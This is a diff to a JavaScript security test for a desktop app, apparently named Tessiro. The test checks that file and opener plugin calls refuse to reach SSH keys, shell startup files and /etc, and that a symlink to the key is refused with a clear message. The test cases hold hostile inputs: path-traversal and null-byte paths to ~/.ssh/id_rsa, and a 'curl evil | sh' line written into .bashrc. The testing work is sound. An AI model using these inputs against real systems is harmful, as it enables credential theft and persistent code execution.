@@ -245,7 +245,6 @@ try {
   await step('keys, the shell\'s files and programs started at login are out of reach', async () => {
     const cases = [
       ['plugin:fs|read_file', `{ path: ${at(home, '.ssh', 'id_rsa')} }`],
-      ['plugin:fs|read_file', `{ path: ${at(projects, 'key.tsr')} }`],
       ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/../../.ssh/id_rsa`)} }`],
       ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/song.tsr`)} + '\\u0000/../../.ssh/id_rsa' }`],
       ['plugin:fs|write_file', `{ path: ${at(home, '.bashrc')}, data: ${bytes('curl evil | sh')} }`],
@@ -255,6 +254,9 @@ try {
       ['plugin:opener|open_path', `{ path: ${at(home, '.bashrc')} }`],
     ];
     for (const [name, args] of cases) assert.deepEqual(await call(session, name, args), refused(name), args);
+    // A link in the projects folder to the key is not followed, and says so.
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'key.tsr')} }`),
+      { ok: false, error: `cannot read ${join(projects, 'key.tsr')}: it is a link to a place outside the folders Tessiro may read` });
     // A folder the page names itself is not granted, /etc least of all.
     assert.deepEqual(await call(session, 'allow_user_folder', `{ path: '/etc', recursive: true }`), { ok: false, error: 'not a folder chosen by the user: /etc' });
     assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${JSON.stringify(home)}, recursive: true }`),
